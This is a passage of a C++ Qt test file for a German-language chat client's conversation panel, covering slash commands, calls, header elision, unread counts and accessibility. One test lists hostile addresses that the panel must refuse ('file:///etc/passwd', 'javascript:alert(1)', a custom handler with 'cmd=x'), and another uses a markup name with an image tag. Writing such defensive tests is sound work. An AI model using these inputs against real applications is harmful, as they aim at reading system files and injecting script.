    EXPECT_FALSE(pa->vaporMode());
    EXPECT_FALSE(pa->vaporTimer().has_value());
    EXPECT_FALSE(pa->composer()->isVaporMode());
    EXPECT_TRUE(pa->composer()->text().isEmpty());
    EXPECT_EQ(pa->composer()->replyBar(), nullptr);
    typeAndSend(pa, QStringLiteral("Hallo Carol"));
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kCarol, QStringLiteral("Hallo Carol")).has_value(); }));
    // The message sent after the switch is the real proof: it must carry neither the quote nor the
    // lifetime that were chosen for Bob.
    const auto sent = findBody(*a, kCarol, QStringLiteral("Hallo Carol"));
    EXPECT_FALSE(sent->isVapor());
    EXPECT_FALSE(sent->forDisplay().replyToId().has_value());
    // The text typed for Bob must not have gone to Carol, neither by the switch nor together with
    // the next message.
    EXPECT_FALSE(findBody(*a, kCarol, QStringLiteral("nur fuer Bob")).has_value());
}

TEST_F(ChatPanelTest, EachSlashCommandHasItsEffectOrNotice) {
    ChatPanel* pa = open(*a, kBob);
    ConversationFlagsService& flags = a->app().services().get<ConversationFlagsService>();
    // The rows run from top to bottom on one App and each starts from the state that the one
    // before left. The check for "/still" needs the mute set above it, and the second "/archiv"
    // undoes the first, so rows cannot be moved or taken out singly.
    struct Row {
        QString text;
        std::function<void()> check;
    };
    const QString help = chatCommandHelpLines().join(QLatin1Char('\n'));
    // Durations are shown in minutes: 2h gives 2 * 60 = 120 and 3t gives 3 * 24 * 60 = 4320.
    // "/still" without a duration, or with a word that is none, ends the muting. "/anheften" and
    // "/pin" switch the same flag, on and then off, and a name after "/pin" applies it to that
    // conversation instead of the open one. A text with a doubled slash, or with an unknown
    // command, is sent as an ordinary message exactly as typed.
    const QList<Row> rows{
        {QStringLiteral("/still 2h"), [&] {
             EXPECT_TRUE(flags.isMuted(kBob));
             EXPECT_EQ(snackbarText(*a), QStringLiteral("Still für 120 Minuten."));
         }},
        {QStringLiteral("/stumm 3t"), [&] { EXPECT_EQ(snackbarText(*a), QStringLiteral("Still für 4320 Minuten.")); }},
        {QStringLiteral("/still"), [&] {
             EXPECT_FALSE(flags.isMuted(kBob));
             EXPECT_EQ(snackbarText(*a), QStringLiteral("Wieder laut."));
         }},
        {QStringLiteral("/still bald"), [&] { EXPECT_EQ(snackbarText(*a), QStringLiteral("Wieder laut.")); }},
        {QStringLiteral("/anheften"), [&] { EXPECT_TRUE(flags.of(kBob).pinned()); }},
        {QStringLiteral("/pin"), [&] { EXPECT_FALSE(flags.of(kBob).pinned()); }},
        {QStringLiteral("/pin carol"), [&] { EXPECT_TRUE(flags.of(kCarol).pinned()); }},
        {QStringLiteral("/archiv"), [&] { EXPECT_TRUE(flags.of(kBob).archived()); }},
        {QStringLiteral("/archiv"), [&] { EXPECT_FALSE(flags.of(kBob).archived()); }},
        {QStringLiteral("/klopf"), [&] {
             EXPECT_TRUE(waitUntil([this] { return !env.server.receivedFrames(QStringLiteral("alice"), QStringLiteral("knock")).isEmpty(); }));
         }},
        {QStringLiteral("/hilfe"), [&] { EXPECT_EQ(snackbarText(*a), help); }},
        {QStringLiteral("/HELP"), [&] { EXPECT_EQ(snackbarText(*a), help); }},
        {QStringLiteral("/suche   "), [&] { EXPECT_EQ(snackbarText(*a), QStringLiteral("Wonach denn? `/suche wohnung`")); }},
        {QStringLiteral("//kein Befehl"), [&] {
             EXPECT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("//kein Befehl")).has_value(); }));
         }},
        {QStringLiteral("/unbekannt Wort"), [&] {
             EXPECT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("/unbekannt Wort")).has_value(); }));
         }},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.text.toStdString());
        typeAndSend(pa, row.text);
        // Lets queued work run between the composer's answer and the check, because most checks
        // read the flags or the snackbar once, without waiting.
        QCoreApplication::processEvents();
        row.check();
    }
    // Commands are never sent as messages.
    EXPECT_FALSE(findBody(*a, kBob, QStringLiteral("/still 2h")).has_value());
    EXPECT_FALSE(findBody(*a, kBob, QStringLiteral("/hilfe")).has_value());
}

TEST_F(ChatPanelTest, ACommandKeepsReplyTargetAndVaporModeAndTheDraft) {
    waitTask(b->chat().sendMessage(kAlice, QStringLiteral("Wie spaet?")));
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("Wie spaet?")).has_value(); }));
    ChatPanel* pa = open(*a, kBob);
    // Sets the reply target and vapor mode in one step, so the command that follows has both to
    // preserve.
    pa->_handleVaporReply(*findBody(*a, kBob, QStringLiteral("Wie spaet?")));
    typeAndSend(pa, QStringLiteral("/pin"));
    QCoreApplication::processEvents();
    // A command is taken out of the composer without using up what was prepared for the next
    // message. Compare the sending of a real message, which clears the reply target and vapor
    // mode.
    EXPECT_TRUE(pa->replyTarget().has_value());
    EXPECT_TRUE(pa->vaporMode());
    EXPECT_EQ(pa->vaporTimer()->seconds(), 60);
    // Closing the reply bar keeps vapor mode with its lifetime.
    pa->_cancelReply();
    EXPECT_TRUE(pa->vaporMode());
    typeAndSend(pa, QStringLiteral("Gleich"));
    ASSERT_TRUE(waitUntil([this] { return findBody(*b, kAlice, QStringLiteral("Gleich")).has_value(); }));
    // The lifetime chosen through the reply has outlived both the command and the closing of the
    // reply bar, and it applies to the message that is finally sent.
    EXPECT_TRUE(findBody(*b, kAlice, QStringLiteral("Gleich"))->isVapor());
}

TEST_F(ChatPanelTest, CallButtonsAndCallCommandsPlaceTheCallAndOpenTheCallScreen) {
    ChatPanel* pa = open(*a, kBob);
    WebRtcService& calls = a->app().services().get<WebRtcService>();
    // Gives null as long as the current page is another one, so it serves both as the condition of
    // a wait and as the access afterwards.
    auto callScreen = [this]() -> CallScreen* { return qobject_cast<CallScreen*>(a->router().currentPage()); };

    pa->header()->voiceCallButton()->click();
    ASSERT_TRUE(waitUntil([&] { return callScreen() != nullptr; }));
    EXPECT_EQ(callScreen()->args().peerJid, kBob);
    EXPECT_FALSE(callScreen()->args().isVideo);
    // The call screen can be up before the invitation has reached the server, so the frame is
    // waited for separately.
    ASSERT_TRUE(waitUntil([this] { return !env.server.receivedFrames(QStringLiteral("alice"), QStringLiteral("call_invite")).isEmpty(); }));
    Json invite = env.server.receivedFrames(QStringLiteral("alice"), QStringLiteral("call_invite")).last();
    EXPECT_FALSE(invite["payload"]["isVideo"].get<bool>());
    // A call without a subject has no reason field at all, not an empty one.
    EXPECT_FALSE(invite["payload"].contains("reason"));
    calls.endCall();
    // Both conditions are needed before the next call: the service must be idle again, and open()
    // below dereferences the main screen.
    ASSERT_TRUE(waitUntil([&] { return calls.callState() == CallState::idle && a->screen<MainScreen>() != nullptr; }));

    // A named target and a subject: the call goes to that user with the subject as its reason.
    ChatPanel* again = open(*a, kBob);
    // Bob's conversation is open, but the name in the command decides who is called. What follows
    // "--" becomes the reason, here "Umzug am Samstag".
    typeAndSend(again, QStringLiteral("/video carol -- Umzug am Samstag"));
    ASSERT_TRUE(waitUntil([&] { return callScreen() != nullptr; }));
    EXPECT_EQ(callScreen()->args().peerJid, kCarol);
    EXPECT_TRUE(callScreen()->args().isVideo);
    // The server keeps the first invitation, so the second call is there once the count is 2, and
    // last() is then the new one.
    ASSERT_TRUE(waitUntil([this] { return env.server.receivedFrames(QStringLiteral("alice"), QStringLiteral("call_invite")).size() == 2; }));
    invite = env.server.receivedFrames(QStringLiteral("alice"), QStringLiteral("call_invite")).last();
    // rfind() with position 0 is a test for a prefix: the address has to begin with "carol",
    // whatever domain follows.
    EXPECT_EQ(invite["payload"]["to"].get<std::string>().rfind("carol", 0), 0u);
    EXPECT_EQ(invite["payload"]["reason"].get<std::string>(), "Umzug am Samstag");
    EXPECT_TRUE(invite["payload"]["isVideo"].get<bool>());
}

// The peer's name and availability are one line each between the avatar and the buttons: whole,
// or their start with "…", never cut through a letter or lying under a button, down to the
// chat panel of the narrowest window. Screen readers read the whole name.
TEST(ChatPanelHeader, NameAndAvailabilityShowWholeOrElidedBesideTheButtons) {
    // One name that fits, one made of markup whose tags have to appear as plain characters, and
    // one of 1024 * 1024 = 1048576 letters that no label can show whole.
    const QString names[] = {QStringLiteral("maximiliane"), QStringLiteral("<img src=\"file:///dev/zero\"> <b>Fett</b>"),
                             QString(1024 * 1024, QLatin1Char('W'))};
    const QString availability = QStringLiteral("🌙 bis 18:00 in einer Besprechung");
    for (const QString& name : names) {
        for (const int width : {774, 418}) {
            SCOPED_TRACE(QStringLiteral("%1 px, %2").arg(width).arg(name.left(20)).toStdString());
            // A new header for every pair of name and width, so no layout or elided text is
            // carried over. The size is set by hand because no window layout does it here, and the
            // events are processed before anything is measured.
            ChatPanelHeader header;
            header.setState({.userName = name, .online = true, .trustEmoji = QStringLiteral("🌿"),
                             .availability = availability});
            header.resize(width, header.sizeHint().height());
            header.show();
            QCoreApplication::processEvents();
            EXPECT_TRUE(labelShowsWholeOrElided(header.nameLabel(), name));
            EXPECT_TRUE(labelShowsWholeOrElided(header.availabilityLabel(), availability));
            EXPECT_TRUE(noneOverlap({header.backButton(), header.nameLabel(), header.trustLabel(),
                                     header.availabilityLabel(), header.videoCallButton(), header.voiceCallButton(),
                                     header.searchButton(), header.contactInfoButton(), header.menuButton()}));
            // The whole name, or the start of a huge one.
            EXPECT_EQ(QAccessible::queryAccessibleInterface(header.nameLabel())->text(QAccessible::Name),
                      boundedText(name, kShownLineMaxUnits));
            // Elision would satisfy the checks above even where there is room. With 11 letters,
            // "maximiliane" is the one name under 20 characters, and in the wide header it has to
            // appear uncut.
            if (width == 774 && name.size() < 20) {
                EXPECT_EQ(header.nameLabel()->text(), name);
            }
        }
    }
}

// The trust mark is the server's text of up to a line's worth: one line, whole or cut with "…",
// beside the name, so the call, search and menu buttons stay in the window at any width.
TEST(ChatPanelHeader, ATrustMarkOfAnyLengthIsCutAndTheButtonsStayInTheWindow) {
    // The limit counts UTF-16 units, and the leaf takes two of them, so kShownLineMaxUnits / 2
    // leaves make up a line's worth. The last mark starts at a mebibyte and is cut to the limit
    // before it reaches the header.
    const QString marks[] = {QStringLiteral("🌿"), QString(kShownLineMaxUnits, QLatin1Char('W')),
                             QStringLiteral("🌿").repeated(kShownLineMaxUnits / 2),
                             boundedText(QString(1024 * 1024, QLatin1Char('m')), kShownLineMaxUnits)};
    for (const QString& mark : marks) {
        for (const int width : {774, 418}) {
            SCOPED_TRACE(QStringLiteral("%1 px, %2").arg(width).arg(mark.left(20)).toStdString());
            QWidget window;
            window.resize(width, 120);
            auto* header = new ChatPanelHeader(&window);
            header->setState({.userName = QStringLiteral("maximiliane"), .online = true, .trustEmoji = mark,
                              .availability = QStringLiteral("🌙 bis 18:00")});
            header->setGeometry(0, 0, width, header->sizeHint().height());
            window.show();
            QCoreApplication::processEvents();
            // A minimum wider than the window would let a layout push the window wider or the
            // buttons out of it. The text of the mark must therefore not count towards the minimum
            // width.
            EXPECT_LE(header->minimumSizeHint().width(), width);
            EXPECT_TRUE(labelShowsWholeOrElided(header->trustLabel(), mark));
            EXPECT_TRUE(noneOverlap({header->backButton(), header->nameLabel(), header->trustLabel(),
                                     header->availabilityLabel(), header->videoCallButton(), header->voiceCallButton(),
                                     header->searchButton(), header->contactInfoButton(), header->menuButton()}));
            // Only the single leaf, with a size of 2, is short enough to be required whole at both
            // widths.
            if (mark.size() < 4) {
                EXPECT_EQ(header->trustLabel()->text(), mark);
            }
        }
    }
}

TEST_F(ChatPanelTest, HeaderSearchOpensTheCrossDeviceSearchAndTheNameOpensTheProfile) {
    waitTask(b->chat().sendMessage(kAlice, QStringLiteral("Die Wohnung am Park")));
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("Die Wohnung am Park")).has_value(); }));
    ChatPanel* pa = open(*a, kBob);
    pa->header()->searchButton()->click();
    ASSERT_TRUE(waitUntil([this] { return a->window().findChild<QWidget*>(QStringLiteral("searchTextDialog")) != nullptr; }));
    // The search button lies in the same header as the peer block that opens the profile, so its
    // click must not reach that block as well.
    EXPECT_EQ(a->window().findChild<QWidget*>(QStringLiteral("userProfileDialog")), nullptr);
    auto* field = a->window().findChild<QLineEdit*>(QStringLiteral("searchTextField"));
    ASSERT_NE(field, nullptr);
    field->setText(QStringLiteral("wohnung"));
    QTest::keyClick(field, Qt::Key_Return);
    QLabel* title = nullptr;
    ASSERT_TRUE(waitUntil([this, &title] {
        title = a->window().findChild<QLabel*>(QStringLiteral("searchResultTitle"));
        return title != nullptr;
    }));
    // The message is in the history backup that this login's password seals.
    EXPECT_EQ(title->text(), QStringLiteral("1 Treffer für „wohnung\""));
    ASSERT_TRUE(clickOverlayButton(*a, QStringLiteral("Schließen")));
    // Button labels are searched in all open overlays, so this one has to be gone before the next
    // is opened.
    ASSERT_TRUE(waitUntil([this] { return ui::ModalOverlay::openOverlays(&a->window()).isEmpty(); }));

    // The peer block and "Menü" open the profile: no cached profile shows the first level.
    for (QWidget* opener : {pa->header()->peerBlock(), static_cast<QWidget*>(pa->header()->menuButton())}) {
        // A button is clicked through its own method. The peer block may be a plain widget, which
        // then gets a real mouse click 30 pixels from its left edge at half its height.
        if (auto* button = qobject_cast<QAbstractButton*>(opener)) button->click();
        else QTest::mouseClick(opener, Qt::LeftButton, {}, QPoint(30, opener->height() / 2));
        QLabel* trust = nullptr;
        ASSERT_TRUE(waitUntil([this, &trust] {
            // The dialog of the first round may still exist when the second one opens, so only a
            // visible label counts.
            for (QLabel* l : a->window().findChildren<QLabel*>(QStringLiteral("profileTrust"))) {
                if (l->isVisible()) trust = l;
            }
            return trust != nullptr;
        }));
        EXPECT_EQ(trust->text(), QStringLiteral("🌱  Stufe 0: Neu"));
        ASSERT_TRUE(clickOverlayButton(*a, QStringLiteral("OK")));
        ASSERT_TRUE(waitUntil([this] { return ui::ModalOverlay::openOverlays(&a->window()).isEmpty(); }));
    }
}

// The server relays a name of any length: the header, the profile dialog, the report dialog's
// title and the forward list show only its start.
TEST_F(ChatPanelTest, APeerNameOfAMebibyteShowsOnlyItsStart) {
    const QString huge(1024 * 1024, QLatin1Char('w'));
    const QString jid = normalizeJid(huge + QStringLiteral("@brenvoly.de"));
    const Json payload{{"from", json::toStd(jid)},
                       {"to", json::toStd(kAlice)},
                       {"body", "hallo"},
                       {"id", "huge1"},
                       {"timestamp", json::toStd(json::isoUtc(QDateTime::currentDateTimeUtc()))}};
    // The frame is handed directly to A's chat service, as if the server had relayed it. No
    // account with this name is needed, and the conversation comes into being through the message
    // alone.
    a->chat().handleIncomingMessage(Json{{"type", "message"}, {"payload", payload}});
    ASSERT_TRUE(waitUntil([this, &jid] { return a->chat().getConversation(jid).has_value(); }));
    // The expected text is the first kShownLineMaxUnits characters followed by an ellipsis
    // (U+2026), so it is one character longer than the limit.
    const QString start = huge.left(kShownLineMaxUnits) + QChar(0x2026);

    ChatPanel* pa = open(*a, jid);
    EXPECT_TRUE(testing::labelShowsWholeOrElided(pa->header()->nameLabel(), start));
    EXPECT_EQ(pa->header()->nameLabel()->accessibleName(), start);

    // The profile, then "Nutzer melden": the report dialog names the peer in its title.
    pa->header()->menuButton()->click();
    QLabel* name = nullptr;
    ASSERT_TRUE(waitUntil([this, &name] {
        name = a->window().findChild<QLabel*>(QStringLiteral("profileName"));
        return name && name->isVisible();
    }));
    EXPECT_EQ(name->text(), start);
    ASSERT_TRUE(clickOverlayButton(*a, QStringLiteral("Nutzer melden")));
    QWidget* report = nullptr;
    ASSERT_TRUE(waitUntil([this, &report] {
        report = a->window().findChild<QWidget*>(QStringLiteral("reportDialog"));
        return report && report->isVisible();
    }));
    EXPECT_EQ(report->accessibleName(), start + QStringLiteral(" melden"));
    ASSERT_TRUE(clickOverlayButton(*a, QStringLiteral("Abbrechen")));
    ASSERT_TRUE(waitUntil([this] { return ui::ModalOverlay::openOverlays(&a->window()).isEmpty(); }));

    // Forwarding from another chat offers this one by the start of its name.
    open(*a, kBob);
    // The App is passed to the coroutine as a parameter and not captured. The lambda is a
    // temporary that ends with this statement, and its captures would end with it, while
    // parameters are copied into the coroutine's own frame and last as long as it runs.
    startDetached(
        [](AppRoot* r) -> QCoro::Task<void> { co_await ForwardDialog::choose(&r->window(), r->chat(), kBob); }(a.get()),
        QStringLiteral("forwarding"));
    ForwardDialog* dialog = nullptr;
    ASSERT_TRUE(waitUntil([this, &dialog] {
        dialog = a->window().findChild<ForwardDialog*>();
        return dialog && dialog->isVisible();
    }));
    ASSERT_TRUE(dialog->targets().contains(jid));
    QListWidget* list = dialog->targetList();
    for (int i = 0; i < list->count(); ++i) {
        // The bound leaves room for two texts of a shown line's length, each with its ellipsis,
        // and one character between them.
        EXPECT_LE(list->item(i)->text().size(), 2 * (kShownLineMaxUnits + 1) + 1);
    }
    // Closes the dialog with an empty answer, so the coroutine started above does not stay
    // suspended on an open dialog when the App is torn down.
    for (ui::ModalOverlay* o : ui::ModalOverlay::openOverlays(&a->window())) o->done(QVariant());
    ASSERT_TRUE(waitUntil([this] { return ui::ModalOverlay::openOverlays(&a->window()).isEmpty(); }));
}

TEST_F(ChatPanelTest, OnlyServerFilesAndWebLinksAreOpened) {
    ChatPanel* pa = open(*a, kBob);
    const QString server = QStringLiteral("https://%1:%2").arg(env.server.host()).arg(env.server.port());
    // `link` tells a web link in a text from the file of a message. A file opens only at the test
    // server's own address: another host is refused, and so is the same host with http and no
    // port. A link may lead to any host, but only by http or https, so the file, script and custom
    // schemes are refused.
    struct Row {
        QString address;
        bool link;
        bool opens;
    };
    const QList<Row> rows{
        {server + QStringLiteral("/files/abc/plan.pdf"), false, true},
        {QStringLiteral("https://elsewhere.example/plan.pdf"), false, false},
        {QStringLiteral("http://") + env.server.host() + QStringLiteral("/files/x"), false, false},
        {QStringLiteral("file:///etc/passwd"), false, false},
        {QStringLiteral("file:///etc/passwd"), true, false},
        {QStringLiteral("brenvoly-handler://run?cmd=x"), true, false},
        {QStringLiteral("javascript:alert(1)"), true, false},
        {QStringLiteral("https://example.org/artikel"), true, true},
        {QStringLiteral("http://example.org/"), true, true},
    };
    for (const Row& row : rows) {
        SCOPED_TRACE(row.address.toStdString());
        const qsizetype before = da.urls->launched.size();
        // The snackbar of the row before is closed first; otherwise its notice could pass for the
        // one expected from this row.
        ui::Snackbar* old = ui::Snackbar::current(&a->window());
        if (old) old->close();
        pa->_handleFileTap(row.address, row.link);
        // Read directly after the call: the decision is made within it, and the launcher double
        // records the address at once.
        EXPECT_EQ(da.urls->launched.size(), before + (row.opens ? 1 : 0));
        if (!row.opens) {
            EXPECT_EQ(snackbarText(*a), ChatPanel::refusedAddressNotice());
        }
    }
    pa->_handleFileTap(QString());
    // Three rows of the table open something, one file and two links. The call with a null address
    // adds nothing to them.
    EXPECT_EQ(da.urls->launched.size(), 3);
}

TEST_F(ChatPanelTest, UnreadDividerAndJumpButtonCountWhileScrolledUp) {
    // Forty lines make the timeline taller than its viewport, which the second half of the test
    // needs in order to scroll up.
    for (int i = 0; i < 40; ++i) {
        waitTask(b->chat().sendMessage(kAlice, QStringLiteral("Zeile %1").arg(i)));
    }
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("Zeile 39")).has_value(); }));
    // A reads them, then three more arrive while another conversation is open.
    open(*a, kBob);
    ASSERT_TRUE(waitUntil([this] { return a->chat().getConversation(kBob)->unreadCount() == 0; }));
    // Messages count as unread only while their conversation is not the open one, so A moves to
    // Carol before the three new ones are sent.
    open(*a, kCarol);
    for (int i = 0; i < 3; ++i) waitTask(b->chat().sendMessage(kAlice, QStringLiteral("Neu %1").arg(i)));
    ASSERT_TRUE(waitUntil([this] { return a->chat().getConversation(kBob)->unreadCount() == 3; }));

    ChatPanel* pa = open(*a, kBob);
    const QString firstNew = findBody(*a, kBob, QStringLiteral("Neu 0"))->id();
    // The first unread message is fixed when the conversation is opened. It has to be taken before
    // reading sets the count to 0, or there would be no place left for the divider.
    ASSERT_EQ(pa->firstUnreadId(), firstNew);
    const ChatEntryList& rows = pa->timeline()->entries();
    const int row = pa->timeline()->rowOfMessage(firstNew);
    // The divider is a row of its own directly above the first unread message, so that message
    // cannot be in row 0, and the next line may look at row - 1.
    ASSERT_GT(row, 0);
    ASSERT_EQ(rows[row - 1]->kind(), ChatEntry::Kind::unreadDivider);
    // The divider stays though opening the conversation set its count to 0.
    ASSERT_TRUE(waitUntil([this] { return a->chat().getConversation(kBob)->unreadCount() == 0; }));
    EXPECT_EQ(pa->firstUnreadId(), firstNew);

    // Scrolled up: new messages of the peer raise the count, the user's own do not.
    QScrollBar* bar = pa->timeline()->verticalScrollBar();
    // The scroll range exists only after the rows have been laid out. Setting the value earlier
    // would not move anything, and the view would still count as being at the end.
    ASSERT_TRUE(waitUntil([bar] { return bar->maximum() > 0; }));
    bar->setValue(0);
    ASSERT_TRUE(waitUntil([pa] { return pa->jumpButtonShown() && pa->jumpButton()->isVisible(); }));
    EXPECT_EQ(pa->jumpButton()->unreadCount(), 0);
    for (int i = 0; i < 2; ++i) waitTask(b->chat().sendMessage(kAlice, QStringLiteral("Oben %1").arg(i)));
    waitTask(a->chat().sendMessage(kBob, QStringLiteral("Eigene")));
    // Three messages arrive while A is scrolled up, two from Bob and one of A's own; a count of 3
    // would mean that the own one was included.
    ASSERT_TRUE(waitUntil([pa] { return pa->jumpButton()->unreadCount() == 2; }));
    // New messages must not pull the reader down: the view stays where it was and only the button
    // tells of them.
    EXPECT_EQ(bar->value(), 0);
    // The button goes to the end and hides.
    pa->jumpButton()->click();
    ASSERT_TRUE(waitUntil([pa, bar] { return bar->value() == bar->maximum() && !pa->jumpButtonShown(); }));
}

TEST_F(ChatPanelTest, AQuoteJumpsToItsMessageFiveHundredRowsBackAndHighlightsIt) {
    // With one row for each message, the reply lies 520 rows below "Nachricht 0", which leaves a
    // margin over the 500 asserted below.
    for (int i = 0; i < 520; ++i) {
        waitTask(b->chat().sendMessage(kAlice, QStringLiteral("Nachricht %1").arg(i)));
    }
    const Message first = *findBody(*b, kAlice, QStringLiteral("Nachricht 0"));
    waitTask(b->chat().sendReply(kAlice, QStringLiteral("Weisst du noch?"), first));
    // More than five hundred messages have to arrive first, hence the long limit of a minute. The
    // reply was sent last, so its arrival covers the others.
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("Weisst du noch?")).has_value(); }, 60000));
    ChatPanel* pa = open(*a, kBob);
    const QString replyId = findBody(*a, kBob, QStringLiteral("Weisst du noch?"))->id();
    const QString targetId = findBody(*a, kBob, QStringLiteral("Nachricht 0"))->id();
    ChatTimelineView* view = pa->timeline();
    ASSERT_TRUE(waitUntil([view, replyId] { return view->rowOfMessage(replyId) >= 0; }));
    ASSERT_GE(view->rowOfMessage(replyId) - view->rowOfMessage(targetId), 500);

    // A click on the quote of the newest message.
    view->scrollToBottom();
    // Row, bubble and rectangle are taken after the scroll to the end, because the click point is
    // valid only for that scroll position.
    const int row = view->rowOfMessage(replyId);
    const MessageBubble* bubble = view->bubbleAt(row);
    ASSERT_FALSE(bubble->quoteRect().isEmpty());
    QTest::mouseClick(view->viewport(), Qt::LeftButton, {},
                      (view->rowRect(row).topLeft() + bubble->quoteRect().center()).toPoint());
    ASSERT_TRUE(waitUntil([pa, targetId] { return pa->highlightedId() == targetId; }));
    // The highlight alone would not show that the view moved; the target's row also has to lie at
    // least partly inside the viewport.
    EXPECT_TRUE(view->viewport()->rect().intersects(view->rowRect(view->rowOfMessage(targetId))));
    // The highlight goes after its 1600 ms.
    ASSERT_TRUE(waitUntil([pa] { return !pa->highlightedId().has_value(); }));

    // A jump to a message that is not in the conversation does nothing.
    waitTask(pa->_jumpToMessage(QStringLiteral("gibt-es-nicht")));
    EXPECT_FALSE(pa->highlightedId().has_value());
}

TEST_F(ChatPanelTest, AnImageTapShowsTheLightboxInThePanelsPlaceUntilItIsClosed) {
    ChatPanel* pa = open(*a, kBob);
    const QString address = QStringLiteral("https://%1:%2/files/x/bild.png").arg(env.server.host()).arg(env.server.port());
    pa->_handleImageTap(address);
    // The main screen holds the address and the panel holds the viewer. Both are checked here, and
    // again after closing, so that they cannot drift apart.
    ASSERT_EQ(main(*a)->lightboxAddress(), address);
    ASSERT_NE(pa->lightbox(), nullptr);
    EXPECT_TRUE(pa->lightbox()->isVisible());
    // The viewer takes the panel's place, so nothing can be typed behind it.
    EXPECT_FALSE(pa->composer()->isVisible());
    // Another conversation keeps it; its close button brings the panel back.
    open(*a, kCarol);
    EXPECT_TRUE(pa->lightbox() && pa->lightbox()->isVisible());
    pa->lightbox()->closeButton()->click();
    ASSERT_TRUE(waitUntil([pa] { return pa->composer()->isVisible(); }));
    EXPECT_FALSE(main(*a)->lightboxAddress().has_value());
}

// Every object the panel's accessibility tree reaches.
static void collectAccessibleObjects(QAccessibleInterface* iface, QList<QObject*>& out, int depth = 0) {
    // The two limits, 40 levels and 500 children for each node, keep the walk finite even for a
    // very long timeline or a tree that leads back to itself. A node without a QObject is not
    // listed, but its children are still visited.
    if (!iface || depth > 40) return;
    if (iface->object()) out << iface->object();
    const int n = iface->childCount();
    for (int i = 0; i < n && i < 500; ++i) collectAccessibleObjects(iface->child(i), out, depth + 1);
}

TEST_F(ChatPanelTest, HiddenSelectionBarRightClickMenuAndTheViewersFocusAsAScreenReaderMeetsThem) {
    ChatPanel* pa = open(*a, kBob);
    typeAndSend(pa, QStringLiteral("Hallo Kontext"));
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("Hallo Kontext")).has_value(); }));
    const QString id = findBody(*a, kBob, QStringLiteral("Hallo Kontext"))->id();
    ASSERT_TRUE(waitUntil([pa, id] { return pa->timeline()->rowOfMessage(id) >= 0; }));

    // Nothing selected: the selection bar and its buttons are not in the tree.
    QList<QObject*> objects;
    collectAccessibleObjects(QAccessible::queryAccessibleInterface(pa), objects);
    // Shows that the walk gets as far as the panel's content. Without it, the absence of the
    // selection bar below could simply mean that the tree was empty.
    EXPECT_TRUE(objects.contains(pa->timeline()));
    ui::SelectionAppBar* bar = pa->selectionBar();
    for (QObject* o : {static_cast<QObject*>(bar), static_cast<QObject*>(bar->deleteButton()),
                       static_cast<QObject*>(bar->copyButton()), static_cast<QObject*>(bar->forwardButton()),
                       static_cast<QObject*>(bar->clearButton())}) {
        EXPECT_FALSE(objects.contains(o)) << o->metaObject()->className();
    }

    // The right-click menu is a menu of named, pressable entries; Escape closes it.
    QPointer<QMenu> menu = rightClick(pa, id);
    ASSERT_NE(menu, nullptr);
    QAccessibleInterface* menuIface = QAccessible::queryAccessibleInterface(menu.data());
    ASSERT_NE(menuIface, nullptr);
    EXPECT_EQ(menuIface->role(), QAccessible::PopupMenu);
    // The five entries are the ones a text message of the user's own offers, from "Antworten" to
    // "Löschen".
    ASSERT_EQ(menuIface->childCount(), 5);
    for (int i = 0; i < menuIface->childCount(); ++i) {
        QAccessibleInterface* item = menuIface->child(i);
        EXPECT_EQ(item->role(), QAccessible::MenuItem);
        EXPECT_FALSE(item->text(QAccessible::Name).isEmpty());
        ASSERT_NE(item->actionInterface(), nullptr);
        EXPECT_FALSE(item->actionInterface()->actionNames().isEmpty());
    }
    QTest::keyClick(menu.data(), Qt::Key_Escape);
    // The menu may be deleted when it closes or may only be hidden, and the QPointer covers both:
    // it turns null in the first case, and the second is seen by the visibility.
    ASSERT_TRUE(waitUntil([&] { return menu.isNull() || !menu->isVisible(); }));

    // The picture viewer hands the focus back to the timeline that opened it.
    pa->window()->activateWindow();
    // Qt reports a focus widget only while one of its windows is active, so the focus checks that
    // follow would fail for the wrong reason without this wait.
    ASSERT_TRUE(QTest::qWaitForWindowActive(pa->window()));
    pa->timeline()->setFocus(Qt::TabFocusReason);
    ASSERT_TRUE(waitUntil([pa] { return QApplication::focusWidget() == pa->timeline(); }));
    const QString address = QStringLiteral("https://%1:%2/files/x/bild.png").arg(env.server.host()).arg(env.server.port());
    pa->_handleImageTap(address);
    ASSERT_NE(pa->lightbox(), nullptr);
    // The viewer takes the focus when it opens; that is what lets Escape close it without a click
    // first.
    ASSERT_TRUE(waitUntil([pa] { return pa->lightbox() && QApplication::focusWidget() == pa->lightbox(); }));
    QTest::keyClick(pa->lightbox(), Qt::Key_Escape);
    ASSERT_TRUE(waitUntil([pa] { return pa->composer()->isVisible(); }));
    EXPECT_TRUE(waitUntil([pa] { return QApplication::focusWidget() == pa->timeline(); }));
    QWidget* fw = QApplication::focusWidget();
    // Repeats the check to say which widget has the focus instead and whether the window was still
    // active, since a window that lost activation looks the same as a focus that was not handed
    // back.
    EXPECT_EQ(fw, pa->timeline()) << (fw ? fw->metaObject()->className() : "none") << " "
                                  << (fw ? fw->objectName().toStdString() : std::string()) << " active "
                                  << (QApplication::activeWindow() == pa->window());
}

TEST_F(ChatPanelTest, TypingSendsOneFrameAKey) {
    ChatPanel* pa = open(*a, kBob);
    // Frames are counted from here, so anything sent while the conversation was opened does not
    // matter. The three keys then have to give exactly three more.
    const qsizetype before = env.server.receivedFrames(QStringLiteral("alice"), QStringLiteral("typing")).size();
    QTest::keyClicks(pa->composer()->textField(), QStringLiteral("abc"));
    ASSERT_TRUE(waitUntil([this, before] {
        return env.server.receivedFrames(QStringLiteral("alice"), QStringLiteral("typing")).size() == before + 3;
    }));
}

TEST_F(ChatPanelTest, CopyTakesTheDisplayTextNeverTheWireBody) {
    waitTask(b->chat().sendVaporMessage(kAlice, QStringLiteral("Fluechtig"), 60));
    ASSERT_TRUE(waitUntil([this] { return findBody(*a, kBob, QStringLiteral("Fluechtig")).has_value(); }));
    ChatPanel* pa = open(*a, kBob);
    // For a vapor message findBody() also compares the text shown to the user, which is how it is
    // found here. The clipboard has to hold that same text.
    const Message vapor = *findBody(*a, kBob, QStringLiteral("Fluechtig"));
